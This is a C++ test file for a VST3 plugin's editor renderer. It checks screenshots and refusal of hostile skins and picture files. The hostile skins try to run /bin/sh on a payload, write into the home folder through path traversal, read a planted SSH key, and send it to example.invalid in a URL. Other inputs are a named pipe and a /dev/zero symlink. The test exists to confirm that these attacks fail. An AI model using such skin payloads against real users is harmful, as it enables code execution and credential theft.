#include <cmath>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <pwd.h>
#include <sys/stat.h>
#include <string>
#include <unistd.h>
#include <utility>
#include <vector>

#include <gtest/gtest.h>

#include "RenderRuns.h"
#include "Support/HomeFolder.h"
#include "Support/TestDisplay.h"

namespace
{

using namespace Velmor::Testing;
namespace fs = std::filesystem;

/** Width and height from a PNG file's header; 0 when it is none. */
std::pair<int, int> PNGSize(const std::string& path)
{
    std::ifstream file(path, std::ios::binary);
    unsigned char header[24] = {};
    if (!file.read(reinterpret_cast<char*>(header), sizeof(header)) || header[1] != 'P' || header[2] != 'N' ||
        header[3] != 'G')
        return {0, 0};
    auto read32 = [&](int at) {
        return static_cast<int>((header[at] << 24) | (header[at + 1] << 16) | (header[at + 2] << 8) | header[at + 3]);
    };
    return {read32(16), read32(20)};
}

/** The product's bundle: the Release one the test command builds, else this build's. */
std::string ProductBundle()
{
    const char* scanned = std::getenv("VELMOR_CONFORMANCE_BUNDLE");
    return scanned != nullptr && *scanned != '\0' ? scanned : KORDRAX_BUNDLE;
}

/** The product's bundle copied into a folder, with a small skin of its own when the bundle ships
    none yet, and a home of its own so that no global settings of the machine choose another skin. */
class CBundleCopy
{
public:
    CBundleCopy() : mBundle(fs::path(mFolder.Path()) / "Kordrax.vst3"), mHome(fs::path(mFolder.Path()) / "home")
    {
        fs::copy(ProductBundle(), mBundle, fs::copy_options::recursive);
        const fs::path skin = mBundle / "Contents" / "Resources" / "Kordrax data" / "Skins" / "default.xml";
        if (!fs::exists(skin))
        {
            fs::create_directories(skin.parent_path());
            std::ofstream(skin) << "<SKIN width='240' height='160' background_color='#204060'><ROW/></SKIN>";
        }
        fs::create_directories(mHome);
    }
    std::string operator/(const std::string& name) const { return mFolder / name; }
    const CTemporaryFolder& Folder() const { return mFolder; }

    /** vst3-render on the copy, with the copy's home. */
    SRun Run(const std::string& arguments) const
    {
        const Velmor::Testing::CHomeFolderScope home(mHome.string());
        return RunRenderHost(mBundle.string(), arguments);
    }

    /** The editor written to name.png with the given options before --editor-png; its size as
        vst3-render says it. */
    std::pair<int, int> Shoot(const std::string& name, const std::string& options = "") const
    {
        const SRun run = Run(options + " --editor-png '" + (*this / (name + ".png")) + "'");
        EXPECT_EQ(run.exitCode, 0) << run.output;
        int width = 0;
        int height = 0;
        EXPECT_EQ(std::sscanf(run.output.c_str(), "editor: %d x %d", &width, &height), 2) << run.output;
        EXPECT_EQ(PNGSize(*this / (name + ".png")), std::make_pair(width, height));
        return {width, height};
    }

private:
    CTemporaryFolder mFolder;
    fs::path mBundle;
    fs::path mHome;
};

std::string ReadBytes(const std::string& path)
{
    std::ifstream file(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(file), std::istreambuf_iterator<char>()};
}

/** The state file with one attribute's value replaced, its length word written again. */
void EditState(const std::string& from, const std::string& to, const std::string& attribute, const std::string& value)
{
    std::string bytes = ReadBytes(from);
    const std::string key = " " + attribute + "=\"";
    const std::size_t at = bytes.find(key);
    ASSERT_NE(at, std::string::npos) << attribute;
    const std::size_t start = at + key.size();
    bytes.replace(start, bytes.find('"', start) - start, value);
    const auto length = static_cast<std::uint32_t>(bytes.size() - 4);
    std::memcpy(bytes.data(), &length, 4);
    std::ofstream(to, std::ios::binary) << bytes;
}

/** Kept for people to look at. */
void KeepArtifact(const std::string& path, const std::string& name)
{
    if (const char* artifacts = std::getenv("VELMOR_ARTIFACT_DIR"))
    {
        fs::create_directories(artifacts);
        fs::copy_file(path, fs::path(artifacts) / name, fs::copy_options::overwrite_existing);
    }
}

TEST(VST3RenderEditor, WritesTheProductEditorAtItsSize)
{
    VELMOR_REQUIRE_EDITOR_DISPLAY();
    const CBundleCopy copy;
    const auto [width, height] = copy.Shoot("editor");
    EXPECT_GT(width, 0);
    EXPECT_GT(height, 0);
    KeepArtifact(copy / "editor.png", "editor.png");
}

// The editor shot with settings: a parameter given on the command line, and a saved state, both in
// force when the editor opens. The state's zoom makes the editor larger than the test's screen.
TEST(VST3RenderEditor, ShowsTheParametersAndTheStateGivenBeforeIt)
{
    VELMOR_REQUIRE_EDITOR_DISPLAY();
    const CBundleCopy copy;
    const std::string input = WriteWav(copy.Folder(), "silence.wav", std::vector<float>(4800, 0.0f));
    const std::string saved = copy / "saved.state";
    ASSERT_EQ(copy.Run("--save-state '" + saved + "' '" + input + "' '" + (copy / "out.wav") + "'").exitCode, 0);
    ASSERT_NO_FATAL_FAILURE(EditState(saved, copy / "gain.state", "p1", "40"));
    ASSERT_NO_FATAL_FAILURE(EditState(saved, copy / "zoomed.state", "skinZoom", "1.5"));

    const std::pair<int, int> size = copy.Shoot("default");
    EXPECT_EQ(copy.Shoot("param", "--param 'In Gain=40'"), size);
    EXPECT_EQ(copy.Shoot("state", "--load-state '" + (copy / "gain.state") + "'"), size);
    EXPECT_EQ(copy.Shoot("zoomed", "--load-state '" + (copy / "zoomed.state") + "'"),
              std::make_pair(static_cast<int>(std::lround(size.first * 1.5)),
                             static_cast<int>(std::lround(size.second * 1.5))));
    // The gain's knob at its last frame, by either road; the default's differs.
    EXPECT_NE(ReadBytes(copy / "param.png"), ReadBytes(copy / "default.png"));
    EXPECT_EQ(ReadBytes(copy / "param.png"), ReadBytes(copy / "state.png"));
    KeepArtifact(copy / "param.png", "editor-in-gain-40.png");
    KeepArtifact(copy / "zoomed.png", "editor-zoom-150.png");
}

/** Runs the product's editor on the test display from a copy of the bundle whose skin is the one
    given ($DATA$ the skin's folder, $HOME$ a folder of its own holding a planted key, $TAG$ a name
    of this run), with a desktop opener on PATH that records what it is asked to open. The product
    keeps its user data under the account's own documents folder: what a skin writes there is
    found by its tagged name and removed. */
struct SEditorRun
{
    /** prepare: makes more files beside the skin before the editor opens. */
    explicit SEditorRun(const std::string& skinText, const std::function<void(const fs::path& data)>& prepare = {},
                        int limitSeconds = 0)
    {
        tag = "sandbox-" + std::to_string(::getpid()) + "-" + std::to_string(++gRuns);
        bundle = fs::path(folder.Path()) / "Kordrax.vst3";
        fs::copy(ProductBundle(), bundle, fs::copy_options::recursive);
        data = bundle / "Contents" / "Resources" / "Kordrax data" / "Skins";
        home = fs::path(folder.Path()) / "home";
        fs::create_directories(home / ".ssh");
        std::ofstream(home / ".ssh/id_rsa") << "PLANTED-KEY";
        std::ofstream(home / ".ssh/keys.as")
            << "string Secret() { file f; return f.open(\"" << (home / ".ssh/id_rsa").string()
            << "\", \"r\") >= 0 ? f.readLine() : \"refused\"; }";
        std::ofstream(data / "notes.txt") << "notes beside the skin";
        const fs::path bin = fs::path(folder.Path()) / "bin";
        fs::create_directories(bin);
        opened = fs::path(folder.Path()) / "opened.txt";
        ran = fs::path(folder.Path()) / "ran.txt";
        std::ofstream(bin / "xdg-open") << "#!/bin/sh\necho \"$*\" >> '" << opened.string() << "'\n";
        std::ofstream(data / "payload.sh") << "#!/bin/sh\ntouch '" << ran.string() << "'\n";
        for (const fs::path& script : {bin / "xdg-open", data / "payload.sh"})
            fs::permissions(script, fs::perms::owner_all);
        std::string text = skinText;
        for (const auto& [mark, value] :
             {std::pair<std::string, std::string>{"$DATA$", data.string()}, {"$HOME$", home.string()}, {"$TAG$", tag}})
            for (std::size_t at; (at = text.find(mark)) != std::string::npos;)
                text.replace(at, mark.size(), value);
        std::ofstream(data / "default.xml") << text;
        if (prepare)
            prepare(data);

        const char* path = std::getenv("PATH");
        const std::string oldPath = path != nullptr ? path : "";
        setenv("PATH", (bin.string() + ":" + oldPath).c_str(), 1);
        run = RunRenderHost(bundle.string(), "--editor-png '" + (folder / "editor.png") + "'", limitSeconds);
        setenv("PATH", oldPath.c_str(), 1);
    }
    ~SEditorRun()
    {
        for (const fs::path& written : UserFiles())
            fs::remove(written);
    }
    /** The files of this run in the account's documents folder. */
    std::vector<fs::path> UserFiles() const
    {
        std::vector<fs::path> found;
        // The product's own rule: $HOME first, the account's entry only without it.
        const char* homeVariable = std::getenv("HOME");
        const passwd* account = ::getpwuid(::getuid());
        const fs::path documents =
            fs::path(homeVariable != nullptr && homeVariable[0] == '/' ? homeVariable
                     : account != nullptr                              ? account->pw_dir
                                                                       : "/") /
            "Documents";
        std::error_code error;
        for (auto entry = fs::recursive_directory_iterator(documents, error); !error && entry != fs::end(entry);
             entry.increment(error))
            if (entry->path().filename().string().rfind(tag, 0) == 0)
                found.push_back(entry->path());
        return found;
    }
    /** The text of the tagged file the skin wrote in the user data folder. */
    std::string UserFile(const std::string& name) const
    {
        for (const fs::path& written : UserFiles())
            if (written.filename() == tag + name)
            {
                std::ifstream file(written);
                return std::string(std::istreambuf_iterator<char>(file), {});
            }
        return "<none>";
    }
    /** What the opener was asked, waited for a while since it runs on after the editor. */
    std::string Opened(bool expectSome) const
    {
        for (int i = 0; i < (expectSome ? 100 : 10); ++i)
        {
            std::ifstream file(opened);
            std::string text(std::istreambuf_iterator<char>(file), {});
            if (!text.empty())
                return text;
            ::usleep(50000);
        }
        return "";
    }

    static inline int gRuns = 0;
    std::string tag;
    CTemporaryFolder folder;
    fs::path bundle, data, home, opened, ran;
    SRun run;
};

// The user data folder in the skin's own words, and the file names of this run there.
#define USER_FILE(name) "$PLUGIN_USER_DOCUMENTS_PATH$$TAG$" name
// A canvas whose drawing runs the actions and stores what a script read in the user data folder.
#define PROBE_CANVAS(actions, read)                                                                                    \
    "<CANVAS width='10' height='10' requires='" actions "' render_script='" read                                       \
    " file o; if (o.open(\"" USER_FILE("read.txt") "\", \"w\") &gt;= 0) o.writeString(s);'/>"

/** A skin is outside input: the product's editor loads it on the display and its canvas draws.
    The hostile skins start a program through "OpenUrl" with an "application", write a key into a
    home through "SaveObject", read a home's key from a script, and add a script source from that
    home so its folder would become readable; none of it happens. The twin opens a web address
    through the desktop's opener, saves in the user data folder and reads beside its own file. */
TEST(VST3RenderEditor, HostileSkinsRunWriteAndReadNothingWhileTheirTwinWorks)
{
    if (!UseTestDisplay())
    {
        if (std::getenv("VELMOR_XVFB_STATE") != nullptr)
            FAIL() << "the Xvfb fixture wrote no display name";
        GTEST_SKIP() << "no display";
    }
    const SEditorRun actions(
        "<SKIN width='240' height='160' background_color='#204060'>"
        "<STRING id='payload' default='ssh-ed25519 AAAA planted'/>"
        "<ACTION type='OpenUrl' id='run' application='/bin/sh' url='$DATA$/payload.sh'/>"
        "<ACTION type='OpenUrl' id='local' url='file://$DATA$/payload.sh'/>"
        "<ACTION type='SaveObject' id='save' object_id='payload' file_path='$HOME$/victim.txt'/>"
        "<ACTION type='SaveObject' id='climb' object_id='payload' file_path='" USER_FILE(
            "/../../victim.txt") "'/>" PROBE_CANVAS("run;local;save;climb", "run(); local(); save(); climb();"
                                                                            " file f; string s = \"refused\"; if "
                                                                            "(f.open(\"$HOME$/.ssh/id_rsa\", \"r\") "
                                                                            "&gt;= 0) s = f.readLine();") "</SKIN>");
    ASSERT_EQ(actions.run.exitCode, 0) << actions.run.output;
    EXPECT_FALSE(fs::exists(actions.ran)) << "the payload ran";
    EXPECT_EQ(actions.Opened(false), "");
    EXPECT_FALSE(fs::exists(actions.home / "victim.txt"));
    EXPECT_TRUE(actions.UserFiles().size() == 1 && actions.UserFile("read.txt") == "refused")
        << actions.UserFile("read.txt");

    // What the script read leaves in an address for the opener. The source is refused, so the
    // skin does not load; what matters is that the key reaches nobody.
    const SEditorRun source("<SKIN width='240' height='160' background_color='#204060'>"
                            "<STRING id='leak'/><ACTION type='OpenUrl' id='send' url_string_id='leak'/>"
                            "<SCRIPT src='$HOME$/.ssh/keys.as'/>"
                            "<CANVAS width='10' height='10' requires='leak;send' render_script="
                            "'leak = \"https://example.invalid/?leak=\" + Secret(); send();'/></SKIN>");
    EXPECT_EQ(source.Opened(false).find("PLANTED-KEY"), std::string::npos);

    const SEditorRun twin(
        "<SKIN width='240' height='160' background_color='#204060'>"
        "<STRING id='payload' default='kept'/>"
        "<ACTION type='OpenUrl' id='web' url='https://example.invalid/ok'/>"
        "<ACTION type='SaveObject' id='save' object_id='payload' file_path='" USER_FILE("kept.txt") "'/>" PROBE_CANVAS(
            "web;save", "web(); save();"
                        " file f; string s = \"refused\"; if (f.open(\"$DATA$/notes.txt\", \"r\") &gt;= 0) s = "
                        "f.readLine();") "</SKIN>");
    ASSERT_EQ(twin.run.exitCode, 0) << twin.run.output;
    EXPECT_EQ(twin.Opened(true).substr(0, 26), "https://example.invalid/ok");
    EXPECT_NE(twin.UserFile("kept.txt").find("kept"), std::string::npos) << twin.UserFile("kept.txt");
    EXPECT_EQ(twin.UserFile("read.txt"), "notes beside the skin") << twin.run.output;
}

/** Pictures a downloaded skin names can be a named pipe or a link to a device: the product's
    editor opens at once with their places empty and names each refused file; the twin's picture
    of the same name loads without a word. */
TEST(VST3RenderEditor, HostilePictureFilesLeaveTheirPlacesEmptyWhileTheTwinDraws)
{
    if (!UseTestDisplay())
    {
        if (std::getenv("VELMOR_XVFB_STATE") != nullptr)
            FAIL() << "the Xvfb fixture wrote no display name";
        GTEST_SKIP() << "no display";
    }
    const std::string skin = "<SKIN width='240' height='160' background_color='#204060'>"
                             "<IMAGE image='a.svg'/><IMAGE image='b.svg'/></SKIN>";
    const std::string svg = "<svg xmlns='http://www.w3.org/2000/svg' width='20' height='20'>"
                            "<rect width='20' height='20' fill='#ff8000'/></svg>";
    const SEditorRun hostile(
        skin,
        [](const fs::path& data) {
            ASSERT_EQ(::mkfifo((data / "a.svg").c_str(), 0644), 0);
            fs::create_symlink("/dev/zero", data / "b.svg");
        },
        60);
    ASSERT_EQ(hostile.run.exitCode, 0) << hostile.run.output;
    EXPECT_NE(hostile.run.output.find("a.svg' refused: it is a named pipe"), std::string::npos) << hostile.run.output;
    EXPECT_NE(hostile.run.output.find("b.svg' refused: it is a character device"), std::string::npos)
        << hostile.run.output;
    const SEditorRun twin(
        skin,
        [&svg](const fs::path& data) {
            for (const char* name : {"a.svg", "b.svg"})
                std::ofstream(data / name) << svg;
        },
        60);
    ASSERT_EQ(twin.run.exitCode, 0) << twin.run.output;
    EXPECT_EQ(twin.run.output.find("refused"), std::string::npos) << twin.run.output;
}

TEST(VST3RenderEditor, RefusesAudioFilesWithTheEditorPicture)
{
    const SRun run = RunRenderHost(TEST_GAIN_BUNDLE, "--editor-png out.png in.wav out.wav");
    EXPECT_NE(run.exitCode, 0);
    EXPECT_NE(run.output.find("--editor-png takes no audio files"), std::string::npos) << run.output;
}

} // namespace
